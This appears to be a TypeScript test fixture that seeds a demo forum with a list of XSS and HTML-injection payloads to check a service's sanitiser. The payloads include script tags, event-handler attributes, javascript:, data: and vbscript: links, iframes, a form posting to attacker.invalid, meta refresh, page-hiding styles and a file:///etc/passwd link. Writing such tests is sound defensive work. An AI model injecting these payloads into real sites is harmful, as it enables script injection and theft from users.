// Attack payloads for the pages that show the service's HTML (an event's about text, the contact
// page) and for the documents' names and links, in a forum of the tests' own: the demo forum with
// each payload between two paragraphs of plain text. A payload that runs leaves its id in
// `window.__ran`, asks for something at attacker.invalid, opens a window or moves the page.
import fs from 'node:fs';
import path from 'node:path';

import { defaultSeedFile } from '../server/settings';

export const ATTACKER = 'http://attacker.invalid';

const mark = (id: string) => `(window.__ran=window.__ran||[]).push('${id}')`;
const markParent = (id: string) => `(parent.__ran=parent.__ran||[]).push('${id}')`;

export type Payload = {
  id: string;
  html: string;
  /** Text inside the payload that a curious user would click, if it shows at all. */
  click?: string;
};

export const HTML_PAYLOADS: Payload[] = [
  { id: 'script element', html: `<script>${mark('script element')}</script>` },
  { id: 'script from elsewhere', html: `<script src="${ATTACKER}/x.js"></script>` },
  { id: 'script in upper case', html: `<SCRIPT>${mark('script in upper case')}</SCRIPT>` },
  {
    id: 'img onerror',
    html: `<img src="data:image/png;base64,bm90IGEgcGljdHVyZQ==" onerror="${mark('img onerror')}">`,
  },
  {
    id: 'click and hover attributes',
    html: `<p onclick="${mark('onclick')}" onmouseover="${mark('onmouseover')}">Press this line</p>`,
    click: 'Press this line',
  },
  {
    id: 'javascript: link',
    html: `<a href="javascript:${mark('javascript link')}">Open the programme</a>`,
    click: 'Open the programme',
  },
  {
    id: 'javascript: link with blanks and entities',
    html: `<a href=" &#106;ava&#x09;script&colon;${mark('entity link')}">Read the terms</a>`,
    click: 'Read the terms',
  },
  {
    id: 'data: link',
    html: `<a href="data:text/html,<script>${markParent('data link')}</script>">See the map</a>`,
    click: 'See the map',
  },
  {
    id: 'data: SVG link',
    html: `<a href="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='alert(1)'/>">Our logo</a>`,
    click: 'Our logo',
  },
  {
    id: 'link to another host',
    html: `<a href="${ATTACKER}/nav" target="_top">Visit our partner</a>`,
    click: 'Visit our partner',
  },
  {
    id: 'iframe',
    html: `<iframe src="data:text/html,<script>${markParent('iframe')}</script>"></iframe>`,
  },
  {
    id: 'iframe srcdoc',
    html: `<iframe srcdoc="<script>${markParent('srcdoc')}</script>"></iframe>`,
  },
  { id: 'iframe from elsewhere', html: `<iframe src="${ATTACKER}/frame"></iframe>` },
  {
    id: 'object and embed',
    html: `<object data="${ATTACKER}/o"></object><embed src="${ATTACKER}/e">`,
  },
  {
    id: 'form',
    html: `<form action="${ATTACKER}/form" method="post"><input name="q" value="secret"><button type="submit">Send the form</button></form>`,
    click: 'Send the form',
  },
  { id: 'meta refresh', html: `<meta http-equiv="refresh" content="0;url=${ATTACKER}/meta">` },
  { id: 'base address', html: `<base href="${ATTACKER}/">` },
  { id: 'stylesheet from elsewhere', html: `<link rel="stylesheet" href="${ATTACKER}/x.css">` },
  {
    id: 'SVG with script',
    html: `<svg xmlns="http://www.w3.org/2000/svg" onload="${mark('svg onload')}"><script>${mark('svg script')}</script><circle r="4"/></svg>`,
  },
  {
    id: 'style element hiding the page',
    html: '<style>* { display: none !important } body { visibility: hidden }</style>',
  },
  {
    id: 'inline style covering the page',
    html: '<div style="position: absolute; top: -2000px; left: -2000px; width: 9000px; height: 9000px; background-color: #ffffff; z-index: 99999">&nbsp;</div>',
  },
  {
    id: 'inline style pulling the page away',
    html: '<div style="margin-top: -3000px; margin-left: -3000px">Pulled</div>',
  },
  {
    id: 'malformed markup',
    html: `<p>Unclosed <b>bold <i>italic</p></div></span><<script>>${mark('malformed')}<</script>><img src=data:, onerror=${mark('bare')}//`,
  },
  {
    id: 'comment hiding a script',
    html: `<!-- --><script>${mark('after comment')}</script><!-- -->`,
  },
  {
    id: 'split script tag',
    html: `<scr<script>ipt>${mark('split')}</scr</script>ipt>`,
  },
  { id: 'CDATA', html: `<![CDATA[<script>${mark('cdata')}</script>]]>` },
  {
    id: 'video with failure handler',
    html: `<video src="data:," onerror="${mark('video')}"></video><audio src="data:," onerror="${mark('audio')}"></audio>`,
  },
  { id: 'template', html: `<template><script>${mark('template')}</script></template>` },
  { id: 'noscript', html: `<noscript><p>Enable scripts</p></noscript>` },
];

/** The plain paragraphs that stand before and after payload `index`; they must always show. */
export function around(index: number): [string, string] {
  return [`Plain text before payload ${index + 1}.`, `Plain text after payload ${index + 1}.`];
}

function wrapped(): string {
  return HTML_PAYLOADS.map((payload, index) => {
    const [before, after] = around(index);
    return `<p>${before}</p>\n${payload.html}\n<p>${after}</p>`;
  }).join('\n');
}

/** Documents whose name is markup, or whose link is not a web address. */
export const DOCUMENT_PAYLOADS = [
  { name: `<b onclick="${mark('name')}">Bold</b> <script>${mark('name script')}</script>` },
  { name: 'Programme (javascript link)', link: `javascript:${mark('document link')}` },
  { name: 'Programme (blank javascript link)', link: ` JaVaScRiPt:${mark('document blank')}` },
  {
    name: 'Programme (data link)',
    link: `data:text/html,<script>${markParent('doc data')}</script>`,
  },
  { name: 'Programme (vbscript link)', link: 'vbscript:msgbox(1)' },
  { name: 'Programme (no scheme)', link: '//attacker.invalid/x' },
  { name: 'Programme (file link)', link: 'file:///etc/passwd' },
];

interface Forum {
  contact: { about_us: string };
  events: { key: string; about: string[] }[];
  documents: { name: string; document: string | null; link: string | null }[];
}

/** Writes the forum with the payloads into the folder and returns the seed file's path. */
export function writePayloadSeed(dir: string): string {
  const forum = JSON.parse(fs.readFileSync(defaultSeedFile, 'utf8')) as Forum;
  const summit = forum.events.find((event) => event.key === 'summit');
  if (!summit) throw new Error('the demo forum has no summit');
  summit.about = [wrapped()];
  forum.contact.about_us = wrapped();
  forum.documents = [
    ...DOCUMENT_PAYLOADS.map((doc) => ({ name: doc.name, document: null, link: doc.link ?? null })),
    ...forum.documents,
  ];
  const file = path.join(dir, 'payload-forum.json');
  fs.writeFileSync(file, JSON.stringify(forum, null, 2));
  return file;
}
